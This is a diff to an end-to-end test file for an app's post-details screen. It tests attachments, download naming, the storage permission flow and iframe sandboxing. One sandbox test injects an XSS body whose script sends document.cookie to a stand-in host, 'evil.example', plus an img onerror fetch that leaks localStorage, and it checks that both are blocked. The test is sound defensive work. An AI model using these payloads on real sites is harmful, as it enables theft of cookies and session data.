@@ -1,4 +1,4 @@
-import type { BrowserContext, Page } from 'playwright-core';
+import type { BrowserContext, Locator, Page } from 'playwright-core';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { expectAccessible } from './axe';
 import { startHarness, withPage, type Harness } from './harness';
@@ -72,6 +72,18 @@ async function openPost(page: Page, title: string): Promise<void> {
   }
   await card.click();
   await detailsOf(page, title).waitFor();
+  // The body has its height once it has measured itself: the page stops moving.
+  await expect
+    .poll(async () => (await page.locator('iframe[sandbox]').boundingBox())?.height ?? 0)
+    .toBeGreaterThan(20);
+  await page.waitForTimeout(300);
+}
+
+/** Scrolls to a control, lets the page settle, then taps it, as a person does. */
+async function tap(page: Page, control: Locator): Promise<void> {
+  await control.scrollIntoViewIfNeeded();
+  await page.waitForTimeout(300);
+  await control.click();
 }
 
 function readerEvents(oid: string, name: string): Record<string, unknown>[] {
@@ -109,7 +121,9 @@ describe('the post details', () => {
       await expect
         .poll(async () => {
           const frame = await frameElement.boundingBox();
-          const content = await body.locator('body').evaluate((b) => b.scrollHeight);
+          const content = await body
+            .locator('html')
+            .evaluate((html) => html.getBoundingClientRect().height);
           return frame !== null && Math.abs(frame.height - content) <= 1 && content > 300;
         })
         .toBe(true);
@@ -198,5 +212,153 @@ describe('the post details', () => {
       expect(stateOfReader()?.complied.has(id)).toBe(true);
       await expectAccessible(page, 'the compliance post');
     });
+  });
+
+  it('opens a PDF in the viewer, zooms a picture, downloads an office file under names never taken twice', async () => {
+    await withPage(harness, 'post-details-attachments', async (page, context) => {
+      await signIn(page, context, 'lena.marchetti');
+      await openPost(page, TOWN_HALL);
+      const details = detailsOf(page, TOWN_HALL);
+      const attachment = (name: string) => details.getByRole('listitem').filter({ hasText: name });
+
+      // Files of the tenant go with the bearer token.
+      const fileRequest = page.waitForRequest((r) => r.url().includes('/api/v1/files/'));
+      await tap(
+        page,
+        attachment('Town hall notes.pdf').getByRole('button', {
+          name: 'Town hall notes.pdf',
+          exact: true,
+        }),
+      );
+      expect((await fileRequest).headers().authorization).toMatch(/^Bearer /);
+      await page.getByRole('heading', { name: 'Attachment' }).waitFor();
+      await page.getByRole('img', { name: 'Town hall notes.pdf, page 1' }).waitFor();
+      await expectAccessible(page, 'the PDF viewer');
+      await page.getByRole('button', { name: 'Back' }).last().click();
+
+      await tap(
+        page,
+        attachment('Town hall stage.png').getByRole('button', {
+          name: 'Town hall stage.png',
+          exact: true,
+        }),
+      );
+      const picture = page.getByTestId('zoomable-image');
+      await picture.waitFor();
+      await picture.dblclick();
+      expect(Number(await picture.getAttribute('data-scale'))).toBeGreaterThan(1);
+      await page.getByRole('button', { name: 'Back' }).last().click();
+
+      await tap(
+        page,
+        attachment('Town hall slides.pptx').getByRole('button', {
+          name: 'Town hall slides.pptx',
+          exact: true,
+        }),
+      );
+      await page.getByText('Sorry! Preview is not available').waitFor();
+      const opened = page.waitForEvent('download');
+      await page.getByRole('button', { name: 'DOWNLOAD & OPEN' }).click();
+      expect((await opened).suggestedFilename()).toBe('Town hall slides.pptx');
+      await page.getByRole('button', { name: 'Back' }).last().click();
+
+      for (const expected of ['Town hall notes.pdf', 'Town hall notes(1).pdf']) {
+        const download = page.waitForEvent('download');
+        await tap(
+          page,
+          attachment('Town hall notes.pdf').getByRole('button', {
+            name: 'Download Town hall notes.pdf',
+          }),
+        );
+        expect((await download).suggestedFilename()).toBe(expected);
+        await page.getByText('Document saved in Downloads').last().waitFor();
+      }
+    });
+  });
+
+  it('asks for the storage permission a download needs, and says where to give a refused one', async () => {
+    await withPage(harness, 'post-details-permission', async (page, context) => {
+      await context.addInitScript(() => {
+        window.localStorage.setItem('permission:storage', 'denied');
+      });
+      await signIn(page, context, 'lena.marchetti');
+      await openPost(page, TOWN_HALL);
+      let fileRequests = 0;
+      page.on('request', (r) => {
+        if (r.url().includes('/api/v1/files/')) fileRequests++;
+      });
+      const row = detailsOf(page, TOWN_HALL)
+        .getByRole('listitem')
+        .filter({ hasText: 'Town hall notes.pdf' });
+      await tap(page, row.getByRole('button', { name: 'Download Town hall notes.pdf' }));
+      await page.getByText("We need access to your device's storage to open any files.").waitFor();
+      // The phone's answer to the question is now a permanent refusal.
+      await page.evaluate(() =>
+        window.localStorage.setItem('permission:storage', 'permanentlyDenied'),
+      );
+      await page.getByRole('button', { name: 'RETRY' }).click();
+      await page.getByText('This permission was permanently denied.', { exact: false }).waitFor();
+      // No download was even tried without the permission.
+      expect(fileRequests).toBe(0);
+    });
+  });
+
+  it('keeps a script of a body away from the app: no storage, no cookies, no page', async () => {
+    await withPage(
+      harness,
+      'post-details-script',
+      async (page, context) => {
+        const blocked: string[] = [];
+        page.on('console', (message) => blocked.push(message.text()));
+        await signIn(page, context, 'lena.marchetti');
+        const evil =
+          '<p>Hello</p><script>window.parent.postMessage({kind:"link",href:"https://evil.example/"+document.cookie},"*")</script>' +
+          '<img src="x" onerror="fetch(\'/leak?\'+localStorage.length)">';
+        await page.route(`**/api/v2/posts/${postId(TOWN_HALL)}?*`, async (route) => {
+          const response = await route.fetch();
+          const post = (await response.json()) as {
+            translatedContent: Record<string, { body: string }>;
+          };
+          post.translatedContent['en-us'].body = evil;
+          await route.fulfill({ response, json: post });
+        });
+        let leaks = 0;
+        page.on('request', (r) => {
+          if (r.url().includes('/leak') || r.url().includes('evil.example')) leaks++;
+        });
+        await recordOutsideOpens(page);
+        await openPost(page, TOWN_HALL);
+        const frame = page.frameLocator('iframe[sandbox]');
+        await frame.getByText('Hello').waitFor();
+        // Even code that does run in the frame (as the test's own does) finds no way in.
+        const reach = await frame.locator('body').evaluate(() => {
+          const attempt = (read: () => unknown) => {
+            try {
+              read();
+              return 'read';
+            } catch {
+              return 'refused';
+            }
+          };
+          return {
+            storage: attempt(() => window.localStorage.length),
+            cookies: attempt(() => document.cookie),
+            page: attempt(() => window.parent.document.title),
+            parentStorage: attempt(() => window.parent.localStorage.length),
+          };
+        });
+        expect(reach).toEqual({
+          storage: 'refused',
+          cookies: 'refused',
+          page: 'refused',
+          parentStorage: 'refused',
+        });
+        await page.waitForTimeout(500);
+        expect(leaks).toBe(0);
+        expect(await openedOutside(page)).toEqual([]);
+        expect(blocked.some((text) => text.includes('inline script'))).toBe(true);
+      },
+      { allowPolicyBlocks: true },
+    );
   });
 });
